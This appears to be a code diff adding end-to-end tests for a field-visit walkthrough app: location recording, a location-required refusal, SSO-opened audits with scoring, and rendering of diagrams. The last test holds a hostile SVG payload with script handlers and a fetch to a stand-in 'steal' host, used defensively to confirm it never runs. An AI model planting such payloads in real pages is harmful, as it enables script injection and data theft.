@@ -1,6 +1,6 @@
 import { CaseServerProcess } from '../case-server/src/testing/case-server.process';
 import { expect, test } from './support/fixtures';
-import { DemoUsers } from './support/demo-users';
+import { DemoUsers, TEST_MFA_CODE } from './support/demo-users';
 import { alert, signIn } from './support/login';
 import { documentationScreenshot } from './support/screenshots';
 import {
@@ -11,6 +11,7 @@ import {
   signOnPad,
   STEP,
   walkthroughPage,
+  walkToDamage,
 } from './support/walkthrough';
 
 interface LoggedRequest {
@@ -20,6 +21,8 @@ interface LoggedRequest {
   body?: Record<string, unknown>;
 }
 
+const NORTHGATE_CASE = { id: 3026, reference: 98001 };
+const AUDIT = { id: 801, storyboard: 701 };
 const ZERO_UUID = '00000000-0000-0000-0000-000000000000';
 
 async function requests(caseServer: CaseServerProcess, method: string, pathPart: string) {
@@ -173,5 +176,126 @@ test.describe('walkthrough page', () => {
     await expect(walk.root.getByTestId('close')).toBeVisible();
     const reopenedPath = await walk.path();
     expect(reopenedPath).toEqual(answeredPath);
+  });
+
+  test('records the position of each answer when the device gives it', async ({
+    page,
+    context,
+    appUrl,
+    caseServer,
+  }) => {
+    await context.grantPermissions(['geolocation']);
+    await context.setGeolocation({ latitude: 52.4598, longitude: -1.9472, accuracy: 15 });
+    await signIn(page, appUrl, DemoUsers.agent);
+    await openCase(page, FULL_CASE.reference);
+    await beginVisit(page);
+    const walk = walkthroughPage(page);
+    await walk.ok(STEP.safety, STEP.present);
+    await expect
+      .poll(async () => (await requests(caseServer, 'POST', '/locations/')).length)
+      .toBe(1);
+    const [location] = await requests(caseServer, 'POST', '/locations/');
+    expect(location.path).toMatch(new RegExp(`/locations/${promptIdOf(STEP.safety)}$`));
+    expect(location.body).toMatchObject({ latitude: 52.4598, longitude: -1.9472, accuracy: 15 });
+    const [answer] = (await requests(caseServer, 'POST', '/values')).filter(
+      (each) => each.body?.['promptId'] === promptIdOf(STEP.safety),
+    );
+    expect(answer.seq).toBeLessThan(location.seq);
+  });
+
+  test('leaves with "Location Required" when the coordinator requires positions and the device refuses', async ({
+    page,
+    appUrl,
+  }) => {
+    await signIn(page, appUrl, DemoUsers.agentWithSecondFactor);
+    const code = alert(page);
+    await code.type(TEST_MFA_CODE);
+    await code.press('OK');
+    await openCase(page, NORTHGATE_CASE.reference);
+    await beginVisit(page);
+    const refusal = alert(page);
+    await refusal.expectText('Location Required');
+    await refusal.expectText('Location recording is required while conducting this Visit');
+    await expect(page.locator('page-edit-walkthrough')).toHaveCount(0);
+    await expect(page.locator('page-view-job')).toBeVisible();
+    await refusal.press('OK');
+  });
+
+  test('opens an audit from its sign-on link as the only page, scoring it as it is answered', async ({
+    page,
+    appUrl,
+  }) => {
+    const sso = Buffer.from(
+      JSON.stringify({
+        ...DemoUsers.coordinator,
+        webServiceUrl: `${appUrl}varomel/api/`,
+        action: 'edit-quality-assurance-audit',
+        parameters: { job: FULL_CASE.id, qualityAssuranceAudit: AUDIT.id },
+      }),
+    ).toString('base64');
+    await page.goto(`${appUrl}?sso=${encodeURIComponent(sso)}`);
+    const walk = walkthroughPage(page, AUDIT.storyboard);
+    await expect(walk.root.getByTestId('title')).toHaveText('Conduct Audit');
+    const badge = walk.root.getByTestId('audit-score');
+    await walk.ok(1, 2);
+    await expect(badge).toHaveText('100%');
+    await walk.option(2, 'No', 3);
+    await expect(badge).toHaveText('90%');
+    await walk.option(3, 'No', 4);
+    await expect(badge).toHaveText('80%');
+    await walk.option(4, 'Yes', 5);
+    for (const step of [5, 6, 7]) await walk.option(step, 'Yes', step + 1);
+    await walk.ok(8, 9);
+    await walk.choose(9, ['Refer to manager'], 10);
+    await expect(badge).toHaveText('');
+    await walk.ok(10);
+    await expect(walk.root.getByTestId('prompt-card')).toHaveCount(10);
+    await expect(walk.root.getByTestId('close')).toHaveCount(0);
+    await expect(walk.root.getByTestId('back')).toHaveCount(0);
+  });
+
+  test('shows a hostile diagram as a picture: its script never runs and nothing outside is loaded', async ({
+    page,
+    appUrl,
+  }) => {
+    const outside: string[] = [];
+    await page.route('http://outside.example/**', (route) => {
+      outside.push(route.request().url());
+      return route.abort();
+    });
+    const hostile =
+      '<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg" width="300" height="600" onload="window.hostile=1">' +
+      '<script>window.hostile=2;fetch("http://outside.example/steal")</script>' +
+      '<image href="http://outside.example/pixel.png" width="10" height="10"/>' +
+      '<rect width="300" height="600" fill="#eef" onclick="window.hostile=3"><desc>Roof</desc></rect></svg>';
+    await page.route(`**/storyboards/**`, async (route) => {
+      const answer = await route.fetch();
+      const storyboard = (await answer.json().catch(() => null)) as {
+        prompts?: { type: string; image?: string }[];
+      } | null;
+      for (const prompt of storyboard?.prompts ?? [])
+        if (prompt.type === 'ANNOTATION') prompt.image = hostile;
+      await route.fulfill({ response: answer, json: storyboard });
+    });
+    await signIn(page, appUrl, DemoUsers.agent);
+    await openCase(page, FULL_CASE.reference);
+    await beginVisit(page);
+    const walk = walkthroughPage(page);
+    await walkToDamage(walk);
+    const diagram = walk.card(STEP.damage).getByTestId('diagram').locator('img');
+    await expect(diagram).toBeVisible();
+    await expect
+      .poll(() => diagram.evaluate((image) => (image as HTMLImageElement).naturalWidth))
+      .toBeGreaterThan(0);
+    await expect(diagram).toHaveAttribute('src', /outside\.example/);
+    await diagram.click();
+    await walk.card(STEP.damage).getByTestId('edit').click();
+    const editor = page.locator('page-edit-annotation svg-annotator svg');
+    await expect(editor).toBeVisible();
+    await editor.locator('rect').click();
+    expect(await page.evaluate(() => (window as unknown as { hostile?: number }).hostile)).toBe(
+      undefined,
+    );
+    expect(outside).toEqual([]);
   });
 });
